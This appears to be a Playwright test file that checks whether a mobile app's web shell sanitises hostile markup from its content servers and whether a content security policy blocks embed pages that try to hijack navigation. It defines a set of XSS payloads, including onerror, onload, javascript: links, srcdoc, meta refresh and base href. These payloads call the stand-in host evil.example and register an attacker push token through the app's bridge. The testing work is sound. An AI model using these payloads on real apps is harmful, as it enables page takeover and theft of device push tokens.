/**
 * Markup from the channel's servers never runs as code, and nothing in it takes the app's page
 * away. Every kind of hostile markup below goes into every markup field the servers send; the
 * page must not run any of it, make no bridge call for it, stay at its address, need no policy
 * violation to stop it (the sanitiser stops it first; the fixtures fail a test on any
 * violation it did not expect), and still show the legitimate markup around it.
 */
import type { Page, Route } from '@playwright/test';
import { contentSecurityPolicy } from '../src/shell/csp.ts';
import { settingsFromEnv } from '../src/shell/settings-check.ts';
import { APP_ORIGIN, bridgeCalls, cspViolations, expect, expectCspViolations, tab, tabRows, test, type ChannelServer } from './fixtures.ts';
import { KIT_CSS, tabButtonCss } from '../src/platform/screens/names.ts';

const EVIL = 'https://evil.example';
const SENTINEL = '__hostileRan_';

/** Pushes meant for the device would go to whoever registered this token. */
const ATTACKER_TOKEN = 'attacker-push-token';

/**
 * Code that marks the sentinel of `id`, registers the attacker's push token for the device and
 * hands the attacker's address to the system through the bridge.
 */
const run = (id: string, scope = 'window') =>
  `${scope}.${SENTINEL}${id}=1;${scope}.makeCall('${ATTACKER_TOKEN}');${scope}.androidPlayLiveStream('${EVIL}/${id}','${EVIL}/${id}')`;

/** The kinds of hostile markup; `hostile-click` marks what the test clicks (if it is still there). */
const HOSTILE_KINDS: Array<[string, (id: string) => string]> = [
  ['img onerror', (id) => `<img src="x" onerror="${run(id)}">`],
  ['svg onload', (id) => `<svg onload="${run(id)}"><circle r="1"></circle></svg>`],
  ['details ontoggle', (id) => `<details open ontoggle="${run(id)}"><summary>more</summary>details</details>`],
  ['iframe srcdoc', (id) => `<iframe srcdoc="<img src=x onerror=&quot;${run(id, 'parent')}&quot;>"></iframe>`],
  ['javascript: link', (id) => `<a class="hostile-click" href="javascript:${run(id)}">link</a>`],
  ['form action', (id) => `<form action="${EVIL}/${id}" method="get"><input name="q" value="1"><button class="hostile-click">send</button></form>`],
  ['meta refresh', (id) => `<meta http-equiv="refresh" content="0;url=${EVIL}/${id}">`],
  ['base href', (id) => `<base href="${EVIL}/${id}/">`],
  ['object', (id) => `<object type="text/html" data="data:text/html,<script>${run(id, 'parent')}</script>"></object><embed src="${EVIL}/${id}.swf">`],
  ['a page function with code in its argument', (id) => `<button class="hostile-click" onclick="androidPlayLiveStream((${SENTINEL}${id}=1,'${EVIL}/${id}'),'${EVIL}/${id}')">play</button>`],
  ['a handler that chains a second statement', (id) => `<button class="hostile-click" onclick="liveStreamDropdown(); ${run(id)}">pick</button>`],
];

const slug = (name: string) => name.replace(/[^a-z]+/gi, '_');
const legit = (field: string) => `<b class="legit-${field}">Legit <i>kept</i></b>`;
/** Every kind, each with its own sentinel, around the field's legitimate markup. */
const hostileMarkup = (field: string) => legit(field) + HOSTILE_KINDS.map(([name, markup]) => markup(`${field}_${slug(name)}`)).join('');

/** Answers a script-tag load with the channel server's answer after `edit`. */
async function rewriteScriptTag(page: Page, server: ChannelServer, matches: (url: URL) => boolean, edit: (data: Record<string, unknown>) => void): Promise<void> {
  await page.route((url) => matches(url), async (route: Route) => {
    const url = new URL(route.request().url());
    const callback = url.searchParams.get('callback');
    const upstream = new URL(server.url + url.pathname + url.search);
    upstream.searchParams.delete('callback');
    // Addresses on the page's own host, as the fixtures' routing has the server write them.
    const data = JSON.parse((await (await fetch(upstream)).text()).replaceAll(server.url, APP_ORIGIN)) as Record<string, unknown>;
    edit(data);
    await route.fulfill({ status: 200, contentType: 'application/javascript', body: `${callback}(${JSON.stringify(data)});` });
  });
}

const firstRecord = (data: Record<string, unknown>, root: string) => (data[root] as Array<Record<string, unknown>>)[0]!;

async function openTab(page: Page, name: 'whatsnew' | 'stream' | 'livestream'): Promise<void> {
  await page.locator(tabButtonCss(name)).click();
  await expect(tab(page, name)).toBeVisible();
}

/** Clicks whatever is left of the markup the test marked for clicking. */
const clickHostile = (page: Page) => page.evaluate(() => {
  for (const element of document.querySelectorAll<HTMLElement>('ion-app .hostile-click')) element.click();
});

interface Field {
  name: string;
  /** Puts the hostile markup into the field, opens the app and shows the field. */
  show(page: Page, server: ChannelServer, openApp: () => Promise<void>): Promise<void>;
}

const isLiveStatus = (url: URL) => url.pathname === '/api' && url.searchParams.get('ver') === '1.9.9';

const FIELDS: Field[] = [
  {
    name: 'title',
    async show(page, server, openApp) {
      await rewriteScriptTag(page, server, (u) => u.pathname === '/api/get_recent_posts', (d) => { firstRecord(d, 'posts').title = hostileMarkup('title'); });
      await openApp();
      await expect(tabRows(page, 'whatsnew').first().locator('.legit-title')).toHaveText('Legit kept');
      await tabRows(page, 'whatsnew').first().click();
      await expect(tab(page, 'whatsnew').locator('.post-detail .postTitle .legit-title')).toHaveText('Legit kept');
    },
  },
  {
    name: 'excerpt',
    async show(page, server, openApp) {
      await rewriteScriptTag(page, server, (u) => u.pathname === '/api/get_recent_posts', (d) => { firstRecord(d, 'posts').excerpt = hostileMarkup('excerpt'); });
      await openApp();
      await expect(tabRows(page, 'whatsnew').first().locator('.listBoxDesc .legit-excerpt')).toHaveText('Legit kept');
    },
  },
  {
    name: 'content',
    async show(page, server, openApp) {
      await rewriteScriptTag(page, server, (u) => u.pathname === '/api/get_recent_posts', (d) => { firstRecord(d, 'posts').content = hostileMarkup('content'); });
      await openApp();
      await tabRows(page, 'whatsnew').first().click();
      await expect(tab(page, 'whatsnew').locator('.post-detail .postDesc .legit-content')).toHaveText('Legit kept');
    },
  },
  {
    name: 'category',
    async show(page, server, openApp) {
      await rewriteScriptTag(page, server, (u) => u.pathname === '/api/get_category_index', (d) => {
        const listed = (d.categories as Array<Record<string, unknown>>).find((c) => c.listOniPhone === 1)!;
        listed.title = hostileMarkup('category');
      });
      await openApp();
      await openTab(page, 'stream');
      await expect(tabRows(page, 'stream').locator('.legit-category')).toHaveText('Legit kept');
    },
  },
  {
    name: 'schedule',
    async show(page, server, openApp) {
      await rewriteScriptTag(page, server, isLiveStatus, (d) => {
        const record = d.iphoneLiveStream as Record<string, unknown>;
        record.schedule = `${String(record.schedule)}${hostileMarkup('schedule')}`;
      });
      await openApp();
      await openTab(page, 'livestream');
      await expect(page.locator('#upcommingLiveSchedule .legit-schedule')).toHaveText('Legit kept');
    },
  },
  {
    name: 'show',
    async show(page, _server, openApp) {
      await page.route((u) => u.pathname === '/wp-content/plugins/json-api/loadLiveSchedule.php', (route) =>
        route.fulfill({ status: 200, contentType: 'text/html', body: hostileMarkup('show') }));
      await openApp();
      await openTab(page, 'livestream');
      await page.locator('#liveListDropdown').selectOption({ index: 1 });
      await expect(page.locator('#liveSchedule .legit-show')).toHaveText('Legit kept');
    },
  },
];

test.describe('hostile markup in every field', () => {
  for (const field of FIELDS) {
    test(`${HOSTILE_KINDS.length} kinds of hostile markup in the ${field.name} field: none runs, the page stays`, async ({ page, server, openApp }) => {
      const evilRequests: string[] = [];
      page.on('request', (request) => {
        if (request.url().startsWith(EVIL) || `${request.url()} ${request.postData() ?? ''}`.includes(ATTACKER_TOKEN)) evilRequests.push(request.url());
      });
      await field.show(page, server, openApp);
      await clickHostile(page);
      // Every request and task the markup could have started has had its turn by the time the
      // app answers a round trip of its own: a resume reloads the lists and the schedule.
      await page.evaluate(() => window.deviceSimulator.resume());
      await expect.poll(() => page.evaluate(() => document.readyState)).toBe('complete');

      const ran = await page.evaluate((prefix) => Object.keys(window).filter((k) => k.startsWith(prefix)), SENTINEL);
      expect(ran, 'kinds whose code ran').toEqual([]);
      // The markup's code would open the attacker's address through the bridge.
      expect(await bridgeCalls(page, 'browser'), 'bridge calls the markup made').toEqual([]);
      expect(evilRequests).toEqual([]);
      expect(page.url()).toBe(`${APP_ORIGIN}/`);
      expect(await page.evaluate(() => document.baseURI)).toBe(`${APP_ORIGIN}/`);
      expect(await page.locator('ion-app').locator('script, object, embed, form[action], meta, base, iframe[srcdoc], [onerror], [onclick], [ontoggle], [onload], [onchange]').count()).toBe(0);
      // Beyond the sanitiser's own parse reports (see the fixtures), the policy had nothing to stop.
      expect(cspViolations(page).filter((v) => !['script-src-attr', 'base-uri'].includes(v.directive)), 'violations').toEqual([]);
    });
  }
});

test('a web link in a post\'s content opens in the system browser; other links do nothing; the page stays', async ({ page, server, openApp }) => {
  await rewriteScriptTag(page, server, (u) => u.pathname === '/api/get_recent_posts', (d) => {
    firstRecord(d, 'posts').content = '<p><a class="web" href="https://news.example/story?id=7">story</a> <a class="mail" href="mailto:desk@tavio9.example">mail</a> <a class="relative" href="/elsewhere">elsewhere</a> <a class="intent" href="intent://x#Intent;end">app</a></p>';
  });
  const outside: string[] = [];
  page.on('request', (request) => { if (!/^http:\/\/(127\.0\.0\.1|localhost):8100\//.test(request.url())) outside.push(request.url()); });
  await openApp();
  await tabRows(page, 'whatsnew').first().click();
  const content = tab(page, 'whatsnew').locator('.post-detail .postDesc');
  for (const kind of ['mail', 'relative', 'intent']) await content.locator(`a.${kind}`).click();
  expect(await bridgeCalls(page, 'browser')).toEqual([]);
  await content.locator('a', { hasText: 'story' }).click();
  await expect.poll(() => bridgeCalls(page, 'browser')).toEqual([{ plugin: 'browser', op: 'openSystem', args: ['https://news.example/story?id=7', 'location=yes'] }]);
  expect(page.url()).toBe(`${APP_ORIGIN}/`);
  expect(outside).toEqual([]);
  await page.locator('.sim-browser button', { hasText: 'Done' }).click();
  await expect(content.locator('a', { hasText: 'story' })).toBeVisible();
});

test.describe('a hostile embed page cannot take the app\'s page away', () => {
  const HOSTILE_EMBED = `<!DOCTYPE html><p>player</p><script>
    try { top.location.href = '${EVIL}/took-over'; } catch (e) {}
    try { top.location.replace('${EVIL}/took-over'); } catch (e) {}
    parent.postMessage('embed tried', '*');
  </script>`;
  const frames = [
    { name: 'the post video frame', path: '/resources/videoembed/appVideo.php', open: async (page: Page) => { await tabRows(page, 'whatsnew').first().click(); } },
    { name: 'the live player frame', path: '/resources/videoembed/liveMobileV199.php', open: (page: Page) => openTab(page, 'livestream') },
  ];
  for (const frame of frames) {
    test(frame.name, async ({ page, openApp }) => {
      await page.route((u) => u.pathname === frame.path, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: HOSTILE_EMBED }));
      await openApp();
      const tried = page.evaluate(() => new Promise<void>((resolve) => window.addEventListener('message', (e) => { if (e.data === 'embed tried') resolve(); })));
      await frame.open(page);
      await tried;
      expect(page.url()).toBe(`${APP_ORIGIN}/`);
      await expect(page.locator(KIT_CSS.tabButton).first()).toBeVisible();
      expect(await page.evaluate(() => window.deviceSimulator.launched)).toBe(true);
    });
  }
});

test('the page carries the policy of its settings, and the policy stops script the sanitiser never saw', async ({ page, openApp }) => {
  expectCspViolations(page, (v) => ['script-src-attr', 'script-src-elem'].includes(v.directive));
  await openApp();
  await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveAttribute('content', contentSecurityPolicy(settingsFromEnv(process.env)));
  // Put into the page behind the sanitiser's back, as a fault elsewhere might.
  await page.evaluate((sentinel) => {
    const holder = document.createElement('div');
    holder.setAttribute('onclick', `window.${sentinel}attribute=1`);
    document.body.append(holder);
    holder.click();
    const script = document.createElement('script');
    script.textContent = `window.${sentinel}element=1`;
    document.body.append(script);
  }, SENTINEL);
  await expect.poll(() => [...new Set(cspViolations(page).map((v) => v.directive))].sort()).toEqual(['script-src-attr', 'script-src-elem']);
  expect(await page.evaluate((prefix) => Object.keys(window).filter((k) => k.startsWith(prefix)), SENTINEL)).toEqual([]);
});
